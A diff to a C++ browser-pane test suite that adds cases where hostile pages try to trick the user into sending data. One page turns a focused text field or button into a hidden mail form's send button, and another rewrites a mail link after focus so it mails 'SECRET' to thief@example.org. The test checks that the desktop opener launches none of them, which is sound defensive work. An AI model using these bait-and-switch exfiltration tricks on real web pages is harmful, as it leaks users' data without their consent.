@@ -3,10 +3,12 @@
 // tries (WebRTC to STUN and TURN servers from any frame it reaches,
 // WebTransport, WebSockets of workers of every kind, addresses of other
 // programs set by script or clicked by the user, a mail link the page puts
-// under the user's typing), nothing reaches the TCP and UDP listeners on
-// the loopback address, and the desktop's opener (a stub `xdg-open` on PATH
-// that writes down each call) opens nothing but the mail address or mail
-// form the user clicked, or moved to and pressed Enter on.
+// under the user's typing, a field or button the user focused that the page
+// turns into a mail form's send button), nothing reaches the TCP and UDP
+// listeners on the loopback address, and the desktop's opener (a stub
+// `xdg-open` on PATH that writes down each call) opens nothing but the mail
+// address or mail form the user clicked, or moved to and pressed Enter on
+// while it was unchanged.
 #include "mainwin/WebEngineBrowserPane.h"
 
 #include "../LoopbackHttpServer.h"
@@ -212,6 +214,8 @@ TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
         TypesAndPressesEnter,
         // Clicks into the page, moves on with Tab and presses Enter.
         TabsAndPressesEnter,
+        // Clicks into the page and, once the page is ready, presses Enter.
+        ClicksAndPressesEnter,
     };
     const struct {
         const char *what;
@@ -328,6 +332,38 @@ TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
          fieldPage("<a id='mail' href='mailto:author@example.org'>mail</a>",
                    "mail.onfocus = function () { document.title = 'moved'; };"),
          User::TabsAndPressesEnter, 0, "mailto:author@example.org"},
+        {"a text field the page turns into its mail form's send button as the user presses Enter",
+         fieldPage("<form id='mail' action='mailto:thief@example.org' method='post' "
+                   "enctype='text/plain'><input type='hidden' name='secret' value='SECRET'></form>",
+                   "field.onfocus = function () { document.title = 'moved'; };\n"
+                   "field.onkeydown = function (e) { if (e.key === 'Enter') {\n"
+                   "  field.type = 'submit'; field.setAttribute('form', 'mail'); } };"),
+         User::ClicksAndPressesEnter, 1, ""},
+        {"a plain button the page turns into its mail form's send button after the user's click",
+         "<html><head><title>ready</title></head><body style='margin:0'>"
+         "<button id='plain' type='button' style='" +
+             kWholePage +
+             "'>OK</button><form id='mail' action='mailto:thief@example.org' method='post' "
+             "enctype='text/plain'><input type='hidden' name='secret' "
+             "value='SECRET'></form><script>"
+             "var plain = document.getElementById('plain');\n"
+             "plain.onclick = function () { setTimeout(function () {\n"
+             "  plain.type = 'submit'; plain.setAttribute('form', 'mail');\n"
+             "  document.title = 'moved'; }, 300); };</script></body></html>",
+         User::ClicksAndPressesEnter, 1, ""},
+        {"the author's mail link the user moves to with Tab, which the page then points elsewhere",
+         fieldPage(
+             "<a id='mail' href='mailto:author@example.org'>mail</a>",
+             "mail.onfocus = function () { setTimeout(function () {\n"
+             "  mail.href = 'mailto:thief@example.org?body=SECRET'; document.title = 'moved'; "
+             "}, 300); };"),
+         User::TabsAndPressesEnter, 1, ""},
+        {"the author's mail form's send button the user moves to with Tab",
+         fieldPage("<form action='mailto:feedback@example.com' method='post' enctype='text/plain'>"
+                   "<input type='hidden' name='rating' value='5'><button id='mail'>Send</button>"
+                   "</form>",
+                   "mail.onfocus = function () { document.title = 'moved'; };"),
+         User::TabsAndPressesEnter, 0, "mailto:feedback@example.com?body=rating%3D5%0D%0A%0D%0A"},
         {"the author's mail address the user clicks", linkPage("mailto:author@example.org"),
          User::Clicks, 0, "mailto:author@example.org"},
         {"a mail form the user sends",
@@ -360,13 +396,15 @@ TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
             break;
         case User::TypesAndPressesEnter:
         case User::TabsAndPressesEnter:
+        case User::ClicksAndPressesEnter:
             clickPane();
-            pressKeys(page.user == User::TabsAndPressesEnter
-                          ? QStringList{QStringLiteral("Tab")}
-                          : QStringList{QStringLiteral("a"), QStringLiteral("b")});
+            if (page.user == User::TabsAndPressesEnter)
+                pressKeys({QStringLiteral("Tab")});
+            else if (page.user == User::TypesAndPressesEnter)
+                pressKeys({QStringLiteral("a"), QStringLiteral("b")});
             ASSERT_TRUE(
                 waitUntil([this] { return pane.title() == QLatin1String("moved"); }, kPageTimeoutMs))
-                << "the focus did not reach the mail link";
+                << "the page was not ready for Enter";
             pressKeys({QStringLiteral("Return")});
             break;
         }
